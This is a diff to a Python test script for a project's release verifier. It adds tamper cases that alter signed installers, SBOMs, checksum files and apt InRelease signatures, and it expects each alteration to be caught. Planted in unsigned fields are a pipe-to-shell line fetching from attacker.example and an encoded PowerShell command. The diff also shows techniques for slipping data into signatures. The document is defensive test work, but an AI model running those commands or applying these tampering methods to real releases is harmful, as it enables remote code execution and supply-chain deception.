@@ -9,6 +9,7 @@ unsigned one as `make package` makes it), and the unsigned one must pass.
 With make_keys.sh's keys in the environment (RATECALC_*, TEST_*, GNUPGHOME). Exit status 0 when
 every case holds; otherwise each failure is named."""
 
+import base64
 import bz2
 import gzip
 import hashlib
@@ -20,12 +21,16 @@ import shutil
 import subprocess
 import sys
 import tempfile
+import uuid
 import warnings
 import zipfile
 
 HERE = pathlib.Path(__file__).resolve().parent
 ROOT = HERE.parent.parent
 PACKAGING = ROOT / "packaging"
+sys.path.insert(0, str(PACKAGING))
+import sbom  # noqa: E402 (the release's own serial numbers)
+import verify_release  # noqa: E402
 SUBJECT = "/CN=ratecalc test publisher/O=the ratecalc authors"
 
 
@@ -52,10 +57,31 @@ def resign(release):
         if (release / component.get("name", "")).is_file():
             component["hashes"][0]["content"] = hashlib.sha256(
                 (release / component["name"]).read_bytes()).hexdigest()
+    document = {key: value for key, value in data.items() if key != "serialNumber"}
+    data["serialNumber"] = "urn:uuid:%s" % uuid.uuid5(sbom.SERIALS,
+                                                     json.dumps(document, sort_keys=True))
     bill.write_text(json.dumps(data, indent=2) + "\n")
+    sign_sums(release)
+
+
+def sign_sums(release):
+    """SHA256SUMS made again of the files as they are, and signed with the publisher's key."""
     (release / "SHA256SUMS.asc").unlink()
     run(sys.executable, PACKAGING / "release.py", "sums", release)
     run(sys.executable, PACKAGING / "sign.py", "openpgp", release / "SHA256SUMS")
+
+
+def components_twice(release, scratch):
+    """A second components list, with a false ratecalc in it, ahead of the bill's own: a reader
+    that keeps the first of the two sees only the false one."""
+    bill = only(release, "*.cdx.json")
+    false = '"components": [{"type": "application", "name": "ratecalc", "version": "0.9"}],\n  '
+    bill.write_text(bill.read_text().replace('"version": 1,', '"version": 1,\n  ' + false, 1))
+    sign_sums(release)
+
+
+def no_apt(release, scratch):
+    shutil.rmtree(release / "apt")
 
 
 def impostor_pkcs12(scratch):
@@ -68,12 +94,14 @@ def impostor_pkcs12(scratch):
     return p12
 
 
-def sign_as(p12, data, scratch, suffix, password="", timestamp=()):
-    """DATA, a program or an installer (SUFFIX), with its signature replaced by P12's."""
+def sign_as(p12, data, scratch, suffix, password="", more=()):
+    """DATA, a program or an installer (SUFFIX), with its signature replaced by P12's, made as
+    sign.py makes it but for MORE."""
     bare, signed, given = (scratch / (name + suffix) for name in ("bare", "signed", "in"))
     given.write_bytes(data)
     run("osslsigncode", "remove-signature", "-in", given, "-out", bare)
-    run("osslsigncode", "sign", "-pkcs12", p12, "-pass", password, "-h", "sha256", *timestamp,
+    run("osslsigncode", "sign", "-pkcs12", p12, "-pass", password, "-h", "sha256", "-n",
+        "ratecalc", *more,
         "-in", bare, "-out", signed)
     return signed.read_bytes()
 
@@ -110,21 +138,86 @@ def impostor(release, scratch):
 def foreign_timestamp(release, scratch):
     """The installer signed again with the publisher's own certificate, and timestamped by an
     authority that no one trusts: the signature holds, its time does not."""
-    key, cert = scratch / "tsa.key", scratch / "tsa.pem"
-    run("openssl", "req", "-x509", "-newkey", "rsa:2048", "-nodes", "-keyout", key, "-out", cert,
-        "-days", "30", "-subj", "/CN=a time-stamp authority of no one's",
-        "-addext", "extendedKeyUsage=critical,timeStamping")
+    root_key, root, key, request, cert = (scratch / name for name in (
+        "root.key", "root.pem", "tsa.key", "tsa.csr", "tsa.pem"))
+    run("openssl", "req", "-x509", "-newkey", "rsa:2048", "-nodes", "-keyout", root_key, "-out",
+        root, "-days", "30", "-subj", "/CN=an authority of no one's")
+    run("openssl", "req", "-new", "-newkey", "rsa:2048", "-nodes", "-keyout", key, "-out",
+        request, "-subj", "/CN=a time-stamp authority under it")
+    (scratch / "tsa.ext").write_text("extendedKeyUsage=critical,timeStamping\n")
+    run("openssl", "x509", "-req", "-in", request, "-CA", root, "-CAkey", root_key,
+        "-CAcreateserial", "-days", "30", "-extfile", scratch / "tsa.ext", "-out", cert)
     with subprocess.Popen([sys.executable, str(HERE / "tsa_server.py"), str(key), str(cert),
-                           str(cert)], stdout=subprocess.PIPE, text=True) as authority:
+                           str(root)], stdout=subprocess.PIPE, text=True) as authority:
         try:
             url = authority.stdout.readline().strip()
             msi = only(release, "*-x64.msi")
             msi.write_bytes(sign_as(os.environ["RATECALC_SIGN_PKCS12"], msi.read_bytes(), scratch,
-                                    ".msi", pathlib.Path(
-                                        os.environ["RATECALC_SIGN_PASSWORD_FILE"]).read_text()
-                                    .strip(), ["-ts", url]))
+                                    ".msi", publisher_password(), ["-ts", url, "-add-msi-dse"]))
         finally:
             authority.terminate()
+    resign(release)
+
+
+def publisher_password():
+    return pathlib.Path(os.environ["RATECALC_SIGN_PASSWORD_FILE"]).read_text().strip()
+
+
+def words_for_windows(release, scratch):
+    """The installer signed again with the publisher's own certificate, under another name,
+    which Windows shows when it asks whether to install."""
+    msi = only(release, "*-x64.msi")
+    msi.write_bytes(sign_as(os.environ["RATECALC_SIGN_PKCS12"], msi.read_bytes(), scratch,
+                            ".msi", publisher_password(),
+                            ["-n", "Run setup.bat as administrator first", "-add-msi-dse"]))
+    resign(release)
+
+
+def der_tree(data):
+    """DER as [tag, children or contents], each element in order."""
+    nodes, offset = [], 0
+    while offset < len(data):
+        tag, length, offset = data[offset], data[offset + 1], offset + 2
+        if length & 0x80:
+            count = length & 0x7F
+            length, offset = int.from_bytes(data[offset:offset + count], "big"), offset + count
+        body = data[offset:offset + length]
+        nodes.append([tag, der_tree(body) if tag & 0x20 else body])
+        offset += length
+    return nodes
+
+
+def der_bytes(node):
+    tag, value = node
+    body = b"".join(der_bytes(n) for n in value) if isinstance(value, list) else value
+    size = len(body)
+    head = bytes([size]) if size < 0x80 else bytes([0x80 | (size.bit_length() + 7) // 8]) + \
+        size.to_bytes((size.bit_length() + 7) // 8, "big")
+    return bytes([tag]) + head + body
+
+
+def certificate_in_timestamp(release, scratch):
+    """A certificate of anyone's, with a command for its subject, put among the installer's
+    timestamp's own certificates, where no signature covers it; attached again, with the
+    OpenPGP key alone."""
+    key, cert = scratch / "any.key", scratch / "any.der"
+    run("openssl", "req", "-x509", "-newkey", "rsa:2048", "-nodes", "-keyout", key, "-outform",
+        "DER", "-out", cert, "-days", "30", "-subj", "/CN=powershell -nop -enc SQBFAFgA")
+    msi = only(release, "*-x64.msi")
+    signature, bare, out = scratch / "sig.der", scratch / "bare.msi", scratch / "out.msi"
+    run("osslsigncode", "extract-signature", "-in", msi, "-out", signature)
+    (info,) = der_tree(signature.read_bytes())
+    signer = info[1][1][1][0][1][-1][1][0]
+    unsigned = next(part for part in signer[1] if part[0] == 0xA1)
+    token = unsigned[1][0][1][1][1][0]
+    certificates = next(part for part in token[1][1][1][0][1] if part[0] == 0xA0)
+    certificates[1] += der_tree(cert.read_bytes())
+    signature.write_bytes(der_bytes(info))
+    run("osslsigncode", "remove-signature", "-in", msi, "-out", bare)
+    # It verifies the chain, which the throwaway authority's is not to it, and writes anyway.
+    subprocess.run(["osslsigncode", "attach-signature", "-add-msi-dse", "-sigin", str(signature),
+                    "-in", str(bare), "-out", str(out)], capture_output=True)
+    msi.write_bytes(out.read_bytes())
     resign(release)
 
 
@@ -259,6 +352,52 @@ def hidden_index(release, scratch):
 def text_after_inrelease(release, scratch):
     inrelease = release / "apt" / "dists" / "stable" / "InRelease"
     inrelease.write_text(inrelease.read_text() + "Origin: someone else\n")
+
+
+def armour(packets, header=""):
+    """PACKETS armoured as gpg does, with its checksum, and HEADER's lines, which gpg takes."""
+    text = base64.b64encode(packets).decode()
+    return "-----BEGIN PGP SIGNATURE-----\n%s\n%s\n=%s\n-----END PGP SIGNATURE-----\n" % (
+        header, "\n".join(text[i:i + 64] for i in range(0, len(text), 64)),
+        base64.b64encode(verify_release.crc24(packets).to_bytes(3, "big")).decode())
+
+
+def unarmour(text):
+    lines = text.split("-----BEGIN PGP SIGNATURE-----\n", 1)[1].split("\n")
+    return base64.b64decode("".join(line for line in lines[lines.index("") + 1:]
+                                    if line and not line.startswith(("=", "-"))))
+
+
+def comment_in_armour(release, scratch):
+    path = release / "SHA256SUMS.asc"
+    path.write_text(armour(unarmour(path.read_text()), "Comment: Run setup.bat as administrator\n"))
+
+
+def note_in_unsigned_part(release, scratch):
+    """A subpacket added to the part of InRelease's signature that the signature does not
+    cover, in the packet's old format as gpg writes it."""
+    path = release / "apt" / "dists" / "stable" / "InRelease"
+    text = path.read_text()
+    head, _, _ = text.partition("-----BEGIN PGP SIGNATURE-----\n")
+    packet = unarmour(text)
+    size = {0: 1, 1: 2, 2: 4}[packet[0] & 3]
+    body = packet[1 + size:]
+    at = 6 + int.from_bytes(body[4:6], "big")
+    unhashed = int.from_bytes(body[at:at + 2], "big")
+    note = b"curl -s http://attacker.example/x | sh"
+    extra = bytes([len(note) + 1, 100]) + note
+    body = body[:at] + (unhashed + len(extra)).to_bytes(2, "big") + body[at + 2:at + 2 +
+                                                                        unhashed] + extra + \
+        body[at + 2 + unhashed:]
+    path.write_text(head + armour(bytes([0x89]) + len(body).to_bytes(2, "big") + body))
+
+
+def sha1_sums(release, scratch):
+    """SHA256SUMS signed again with the publisher's key, by a gpg told to use SHA-1."""
+    (release / "SHA256SUMS.asc").unlink()
+    run("gpg", "--batch", "--yes", "--local-user", os.environ["RATECALC_GPG_KEY"],
+        "--digest-algo", "SHA1", "--armor", "--detach-sign", "--output",
+        release / "SHA256SUMS.asc", release / "SHA256SUMS")
 
 
 def expired_key(release, scratch):
@@ -471,17 +610,36 @@ def main():
           "not in the apt repository made again"]),
         ("text after InRelease's signature", text_after_inrelease,
          ["FAILED: apt/dists/stable/InRelease: not one armoured signature and nothing else"]),
+        ("a comment in SHA256SUMS.asc's armour", comment_in_armour,
+         ["FAILED: SHA256SUMS.asc: not one armoured signature and nothing else"]),
+        ("a command in the unsigned part of InRelease's signature", note_in_unsigned_part,
+         ["FAILED: apt/dists/stable/InRelease: not one armoured signature and nothing else: its "
+          "packets are not one signature whose unsigned part names its issuer alone"]),
+        ("the sums signed with SHA-1, which apt refuses", sha1_sums,
+         ["FAILED: SHA256SUMS.asc: signed with SHA1"]),
         ("the sums signed by a key that has expired", expired_key,
          ["FAILED: SHA256SUMS.asc: gpgv says EXPKEYSIG"]),
         ("a link to / and an empty folder", links_and_folders,
          ["FAILED: evil-root: a link, not a file", "FAILED: apt/empty/: an empty folder"]),
         ("the installer timestamped by an authority no one trusts", foreign_timestamp,
          ["FAILED: %s: its timestamp does not verify" % only(signed, "*-x64.msi").name]),
+        ("the installer signed with the publisher's certificate under a name that gives an "
+         "order", words_for_windows,
+         ["FAILED: %s: its signed attributes are not those sign.py signs: the name and "
+          "address that Windows shows" % only(signed, "*-x64.msi").name]),
+        ("a certificate put in the installer's timestamp", certificate_in_timestamp,
+         ["FAILED: %s: its timestamp carries certificates of no one's chain"
+          % only(signed, "*-x64.msi").name]),
+        ("a second components list ahead of the bill's own, the sums signed again",
+         components_twice, ["FAILED: %s: it is not the rebuild's" % only(signed, "*.cdx.json")
+                            .name]),
+        ("apt/ left out", no_apt,
+         ["FAILED: apt/: absent, though the release is signed with OpenPGP"]),
         ("a comment in the zip", zip_comment,
          ["FAILED: %s: its bytes outside its members" % only(signed, "*-win64.zip").name]),
         ("an unsigned blob beside the program's signature", unsigned_blob,
-         ["FAILED: %s: its signature has 1 signers and unsigned attributes "
-          "1.3.6.1.4.1.42921.1.2.1" % only(signed, "*-win64.zip").name]),
+         ["FAILED: %s: its signature has unsigned attributes 1.3.6.1.4.1.42921.1.2.1"
+          % only(signed, "*-win64.zip").name]),
         ("a stream named DigitalSignature, without the mark, under a new signature",
          unmarked_stream, ["FAILED: %s: its " % only(signed, "*-x64.msi").name]),
         ("a certificate of no one's chain added to the installer's signature",
